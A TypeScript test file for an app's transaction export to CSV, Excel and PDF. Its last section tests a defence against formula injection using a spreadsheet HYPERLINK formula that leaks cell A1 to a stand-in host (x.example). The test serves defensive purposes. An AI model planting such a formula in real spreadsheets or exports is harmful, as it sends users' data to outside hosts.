import { execFileSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import ExcelJS from 'exceljs';
import { afterAll, describe, expect, it } from 'vitest';
import { Currencies } from '../../core/config/currencies';
import { fixedClock } from '../../core/utils/clock';
import { localDate } from '../../core/utils/local_date';
import type { TransactionWithCategory } from '../../data/local/database/daos/transaction_with_category';
import { CategoryEntry } from '../../data/local/database/records/category_entry';
import { TransactionEntry } from '../../data/local/database/records/transaction_entry';
import { NodeAppDirectories } from '../../platform/app_directories/node_app_directories';
import { NodeAssetLoader } from '../../platform/assets/node_asset_loader';
import { ExportFormat } from './export_format';
import { TransactionExportService } from './transaction_export_service';
import { InThreadExportEncoder } from './in_thread_export_encoder';

const base = mkdtempSync(join(tmpdir(), 'tallora-export-test-'));
// Also clears the LibreOffice profile and output, which are created below this directory.
afterAll(() => rmSync(base, { recursive: true, force: true }));

const service = new TransactionExportService({
  directories: new NodeAppDirectories(base),
  assets: new NodeAssetLoader(),
  clock: fixedClock(localDate(2025, 3, 6, 18)),
  encoder: new InThreadExportEncoder(),
});

const food = CategoryEntry.fromRow({
  id: 1,
  name: 'Food & Dining',
  iconKey: 'food',
  type: 'expense',
  isSystem: false,
  syncId: null,
});
const salary = CategoryEntry.fromRow({
  id: 2,
  name: 'Salary',
  iconKey: 'salary',
  type: 'income',
  isSystem: true,
  syncId: 'sys-salary',
});

let nextId = 1;
/**
 * Builds a transaction whose categoryId always agrees with the category beside it. Unless told
 * otherwise it is a Food expense of 5 March 2025, paid by UPI.
 */
function item(
  amount: number,
  description: string,
  category = food,
  date = localDate(2025, 3, 5, 13, 45),
): TransactionWithCategory {
  const transaction = TransactionEntry.fromRow({
    id: nextId++,
    amount,
    description,
    categoryId: category.id,
    date,
    paymentMethod: 'UPI',
    isRecurring: false,
    recurringRuleId: null,
    syncId: null,
  });
  return { transaction, category };
}

/**
 * Arguments go to the program without a shell, so paths need no quoting. A non-zero exit code
 * throws and fails the test.
 */
const run = (command: string, args: string[]) =>
  execFileSync(command, args, { encoding: 'utf8', stdio: ['ignore', 'pipe', 'pipe'] });

describe('CSV', () => {
  it('writes the header and one record per transaction: UTF-8, no BOM, CR LF, no final line end', async () => {
    const file = await service.export(
      [
        item(250, 'Lunch, office'),
        item(12, 'He said "hi"', salary, localDate(2025, 1, 31, 23, 59)),
      ],
      ExportFormat.csv,
      Currencies.inr,
    );
    expect(file.path).toBe(join(base, 'temporary', 'tallora_transactions.csv'));
    // A comma or a quote puts the field in quotes, with inner quotes doubled. Whole amounts keep
    // one decimal, so 250 becomes 250.0, and 23:59 on 31 January stays on that day.
    expect(new TextDecoder().decode(await file.read())).toBe(
      'Date,Type,Category,Description,Amount,Payment Method\r\n' +
        '2025-03-05,Expense,Food & Dining,"Lunch, office",250.0,UPI\r\n' +
        '2025-01-31,Income,Salary,"He said ""hi""",12.0,UPI',
    );
  });

  it('replaces the previous export, and writes the header alone for no transactions', async () => {
    // The first file is far longer than the second. If writing did not cut the old content off,
    // its tail would follow the header.
    await service.export([item(99.5, 'x'.repeat(5000))], ExportFormat.csv, Currencies.inr);
    const file = await service.export([], ExportFormat.csv, Currencies.inr);
    // Reading as utf8 keeps a BOM as a character, so this exact match also shows that none is
    // written.
    expect(readFileSync(file.path, 'utf8')).toBe(
      'Date,Type,Category,Description,Amount,Payment Method',
    );
  });
});

describe('Excel', () => {
  it('writes one sheet "Transactions" with text cells and number amounts, which LibreOffice reads', async () => {
    const items = [item(250.75, 'दूध, "ताज़ा"\nदो लीटर'), item(1200, '', salary)];
    const file = await service.export(items, ExportFormat.excel, Currencies.inr);
    const workbook = new ExcelJS.Workbook();
    await workbook.xlsx.load((await file.read()) as unknown as ArrayBuffer);
    expect(workbook.worksheets.map((sheet) => sheet.name)).toEqual(['Transactions']);
    const sheet = workbook.worksheets[0]!;
    // ExcelJS counts columns from 1, which leaves index 0 undefined.
    expect(sheet.getRow(2).values).toEqual([
      undefined,
      '2025-03-05',
      'Expense',
      'Food & Dining',
      'दूध, "ताज़ा"\nदो लीटर',
      250.75,
      'UPI',
    ]);
    expect(sheet.getCell('E3').type).toBe(ExcelJS.ValueType.Number);

    const out = mkdtempSync(join(base, 'office-'));
    // A profile of its own keeps this run apart from any LibreOffice already open under the user's
    // default profile.
    run('soffice', [
      `-env:UserInstallation=file://${out}/profile`,
      '--headless',
      '--convert-to',
      'csv:Text - txt - csv (StarCalc):44,34,76,1',
      '--outdir',
      out,
      file.path,
    ]);
    // LibreOffice quotes text cells and leaves numbers bare.
    expect(readFileSync(join(out, 'tallora_transactions.csv'), 'utf8')).toBe(
      '"Date","Type","Category","Description","Amount","Payment Method"\n' +
        '"2025-03-05","Expense","Food & Dining","दूध, ""ताज़ा""\nदो लीटर",250.75,"UPI"\n' +
        '"2025-03-05","Income","Salary",,1200,"UPI"\n',
    );
  }, 60_000);
});

describe('PDF', () => {
  // pdftotext ends each page with a form feed, so the split leaves an empty last piece; the
  // callers filter blank pages out before counting.
  const pdfText = (path: string) => run('pdftotext', ['-enc', 'UTF-8', path, '-']).split('\f');
  // Amounts run from 100 to 169, and every tenth item, starting with the first, is a salary. That
  // gives both totals a known value and enough rows for several pages.
  const many = Array.from({ length: 70 }, (_, i) =>
    item(100 + i, `item ${i}`, i % 10 === 0 ? salary : food),
  );

  it('repeats the title, date and table header on every page, the totals once, and counts pages', async () => {
    const file = await service.export(many, ExportFormat.pdf, Currencies.inr);
    const pages = pdfText(file.path).filter((page) => page.trim() !== '');
    expect(pages.length).toBeGreaterThanOrEqual(3);
    pages.forEach((page, i) => {
      expect(page).toContain('Tallora — Transaction Report');
      expect(page).toContain('Generated 6 Mar 2025');
      expect(page).toContain('Payment Method');
      expect(page).toContain(`Page ${i + 1} of ${pages.length}`);
    });
    const all = pages.join('');
    expect(all.match(/Total income: /g)).toHaveLength(1);
    // 7 salaries (100, 110, ... 160) and 63 others.
    expect(pages[0]).toContain('Total income: ₹910');
    // All 70 amounts add up to 9,415; without the 910 of income, 8,505 remain. The net is 910 −
    // 8,505 = −7,595, printed with a true minus sign, not a hyphen.
    expect(pages[0]).toContain('Total expense: ₹8,505');
    expect(pages[0]).toContain('Net: −₹7,595');
    // The line end after the number matters: without it "item 10" would pass for "item 1".
    for (let i = 0; i < 70; i += 1) expect(all).toContain(`item ${i}\n`);
    expect(all).toContain('5 Mar 2025');

    // The logo (with its transparency mask) on the first page only.
    const images = run('pdfimages', ['-list', file.path]).split('\n').slice(2).filter(Boolean);
    // After two heading lines, each line starts with page, image number and type. A logo repeated
    // on later pages would add more lines.
    expect(images.map((line) => line.trim().split(/\s+/).slice(0, 3))).toEqual([
      ['1', '0', 'image'],
      ['1', '1', 'smask'],
    ]);
  });

  it('embeds both fonts', async () => {
    const file = await service.export([item(5, 'किराना दुकान')], ExportFormat.pdf, Currencies.inr);
    const fonts = run('pdffonts', [file.path]).split('\n').slice(2).filter(Boolean);
    // An embedded subset has six capitals and a plus sign before its font name; they are removed
    // before comparing.
    expect(fonts.map((line) => line.split(/\s+/)[0]!.replace(/^[A-Z]{6}\+/, '')).sort()).toEqual([
      'NotoSans-Regular',
      'NotoSansDevanagari-Regular',
    ]);
    // The three "yes" columns say that the font is embedded, is a subset and has a Unicode map,
    // which lets text be copied and searched.
    for (const line of fonts) expect(line).toMatch(/Identity-H\s+yes\s+yes\s+yes/);
  });

  it('shows zero totals and only the header for no transactions', async () => {
    const file = await service.export([], ExportFormat.pdf, Currencies.inr);
    const [page, ...rest] = pdfText(file.path).filter((text) => text.trim() !== '');
    expect(rest).toEqual([]);
    expect(page).toContain('Total income: ₹0');
    expect(page).toContain('Total expense: ₹0');
    expect(page).toContain('Net: ₹0');
    expect(page).toContain('Page 1 of 1');
  });

  it('prints the currency code for a symbol that neither font can draw', async () => {
    const bdt = Currencies.byCode('BDT');
    const file = await service.export([item(250, 'Tea')], ExportFormat.pdf, bdt);
    const text = pdfText(file.path).join('');
    // The code is set off from the amount by a space, whereas a symbol such as ₹ stands directly
    // before it.
    expect(text).toContain('BDT 250');
    expect(text).not.toContain(bdt.symbol);
  });

  it('carries a row taller than a page over to the next pages without losing a line', async () => {
    const tall = Array.from({ length: 90 }, (_, i) => `line ${i}`).join('\n');
    // The short first row makes the tall one start below the top of the table.
    const file = await service.export(
      [item(1, 'first'), item(2, tall)],
      ExportFormat.pdf,
      Currencies.inr,
    );
    const pages = pdfText(file.path).filter((page) => page.trim() !== '');
    expect(pages.length).toBeGreaterThanOrEqual(2);
    for (let i = 0; i < 90; i += 1) expect(pages.join('')).toContain(`line ${i}\n`);
  });

  it('fails when an asset is missing', async () => {
    const broken = new TransactionExportService({
      directories: new NodeAppDirectories(base),
      assets: new NodeAssetLoader(join(base, 'nowhere')),
      encoder: new InThreadExportEncoder(),
    });
    await expect(broken.export([], ExportFormat.pdf, Currencies.inr)).rejects.toThrow(/ENOENT/);
  });
});

describe('formulas in text cells', () => {
  // Holds commas and quotes as well as a leading equals sign, so in CSV it needs both the
  // apostrophe and the quoting.
  const link = '=HYPERLINK("http://x.example/?leak="&A1,"click me")';
  const formulaCategory = CategoryEntry.fromRow({
    id: 3,
    name: '+Cat',
    iconKey: 'food',
    type: 'expense',
    isSystem: false,
    syncId: null,
  });
  // item always pays by UPI, so the entry is rebuilt with the wanted payment method.
  function formulaItem(amount: number, description: string, paymentMethod: string) {
    const { transaction } = item(amount, description, formulaCategory);
    return {
      transaction: TransactionEntry.fromRow({ ...transaction, paymentMethod }),
      category: formulaCategory,
    };
  }

  it('CSV: puts an apostrophe before a text cell that a spreadsheet would run; amounts stay numbers', async () => {
    const file = await service.export(
      [
        formulaItem(-5, link, '@pay'),
        formulaItem(12, '-minus', '\tTab'),
        formulaItem(1.5, '\rCR', "'=quoted"),
        formulaItem(2, 'Tea = 20', "Tom's"),
      ],
      ExportFormat.csv,
      Currencies.inr,
    );
    // The apostrophe is added before the quoting and so ends up inside the quotes. Only the start
    // of a text counts: "Tea = 20" and "Tom's" stay as they are, while "'=quoted" gets a second
    // apostrophe. Splitting at CR LF leaves the lone CR in the third record intact.
    expect(
      new TextDecoder()
        .decode(await file.read())
        .split('\r\n')
        .slice(1),
    ).toEqual([
      `2025-03-05,Expense,'+Cat,"'=HYPERLINK(""http://x.example/?leak=""&A1,""click me"")",-5.0,'@pay`,
      "2025-03-05,Expense,'+Cat,'-minus,12.0,'\tTab",
      `2025-03-05,Expense,'+Cat,"'\rCR",1.5,''=quoted`,
      "2025-03-05,Expense,'+Cat,Tea = 20,2.0,Tom's",
    ]);
  });

  it('Excel: writes such a text as a text cell, not a formula', async () => {
    const file = await service.export(
      [formulaItem(5, link, '@pay')],
      ExportFormat.excel,
      Currencies.inr,
    );
    const workbook = new ExcelJS.Workbook();
    await workbook.xlsx.load((await file.read()) as unknown as ArrayBuffer);
    const sheet = workbook.worksheets[0]!;
    for (const address of ['C2', 'D2', 'F2']) {
      expect(sheet.getCell(address).type).toBe(ExcelJS.ValueType.String);
    }
    // The values come back without an apostrophe, since the text type of the cell already keeps
    // them from being run.
    expect([
      sheet.getCell('C2').value,
      sheet.getCell('D2').value,
      sheet.getCell('F2').value,
    ]).toEqual(['+Cat', link, '@pay']);
  });
});
